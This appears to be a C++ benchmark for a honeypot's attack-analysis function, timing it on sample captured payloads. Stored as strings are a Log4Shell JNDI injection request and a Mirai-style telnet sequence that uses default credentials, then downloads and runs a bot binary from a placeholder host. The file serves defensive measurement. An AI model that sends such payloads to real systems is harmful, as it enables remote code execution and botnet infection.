// Analysis cost per captured connection: buildAttackRecord on an HTTP scan request, a
// Log4Shell request, a Mirai-style telnet download line and 4 KiB of random bytes. Prints the
// median of several repetitions per payload (target: under 30 us for the 4 KiB payload). The
// CPU column is the figure to read on a shared machine.
//   cmake --build <build> --target bench_analysis && <build>/bench/bench_analysis
#include "honeypot/analysis.h"

#include <benchmark/benchmark.h>

#include <random>
#include <string>
#include <vector>

namespace {

using mirelock::honeypot::AcceptTime;
using mirelock::honeypot::buildAttackRecord;

const std::string kHTTPScan =
    "GET /wp-login.php HTTP/1.1\r\n"
    "Host: 203.0.113.5\r\n"
    "User-Agent: Mozilla/5.0 zgrab/0.x\r\n"
    "Accept: */*\r\n"
    "Accept-Encoding: gzip\r\n"
    "Connection: close\r\n\r\n";

const std::string kLog4Shell =
    "GET /?x=${jndi:ldap://198.51.100.9:1389/Exploit} HTTP/1.1\r\n"
    "Host: 203.0.113.5:8080\r\n"
    "User-Agent: ${jndi:ldap://198.51.100.9:1389/Basic/Command/Base64/d2dldCBodHRwOi8veC95}\r\n"
    "X-Api-Version: ${jndi:ldap://198.51.100.9:1389/a}\r\n"
    "Accept: */*\r\n\r\n";

const std::string kMiraiTelnet =
    "root\r\nxc3511\r\nenable\r\nsystem\r\nshell\r\nsh\r\n/bin/busybox MIRAI\r\n"
    "cd /tmp || cd /var/run || cd /dev/shm; wget http://198.51.100.23/bins/mirai.x86 -O - > .x; "
    "chmod 777 .x; ./.x telnet.x86; /bin/busybox ECCHI\r\n";

std::string randomBytes(std::size_t n, std::uint64_t seed = 20261215) {
  std::mt19937_64 rng(seed);
  std::string s(n, '\0');
  for (char& c : s) c = static_cast<char>(rng() & 0xff);
  return s;
}

const std::string kRandom4K = randomBytes(4096);
// As a fresh agent has them: none.
const mirelock::honeypot::CVESignatures kNoSignatures;

// Distinct random payloads in turn, so that neither the branch predictor nor the expression
// engine's state cache can learn one input.
void runRandomRotating(benchmark::State& state) {
  std::vector<std::string> payloads;
  for (std::uint64_t i = 0; i < 256; ++i) payloads.push_back(randomBytes(4096, i + 1));
  std::size_t next = 0;
  for (auto _ : state) {
    const std::string& p = payloads[next++ % payloads.size()];
    auto a =
        buildAttackRecord("198.51.100.23", 51234, 12345, "", AcceptTime::Now(), p, kNoSignatures);
    benchmark::DoNotOptimize(a);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * 4096));
}

void run(benchmark::State& state, const std::string& payload, int port) {
  for (auto _ : state) {
    auto a = buildAttackRecord("198.51.100.23", 51234, port, "", AcceptTime::Now(), payload,
                               kNoSignatures);
    benchmark::DoNotOptimize(a);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * payload.size()));
}

void configure(benchmark::internal::Benchmark* b) {
  b->Repetitions(9)->ReportAggregatesOnly(true)->Unit(benchmark::kMicrosecond);
}

BENCHMARK_CAPTURE(run, http_scan, kHTTPScan, 80)->Apply(configure);
BENCHMARK_CAPTURE(run, log4shell, kLog4Shell, 8080)->Apply(configure);
BENCHMARK_CAPTURE(run, mirai_telnet, kMiraiTelnet, 23)->Apply(configure);
BENCHMARK_CAPTURE(run, random_4k, kRandom4K, 12345)->Apply(configure);
BENCHMARK(runRandomRotating)->Name("run/random_4k_rotating")->Apply(configure);

}  // namespace

BENCHMARK_MAIN();
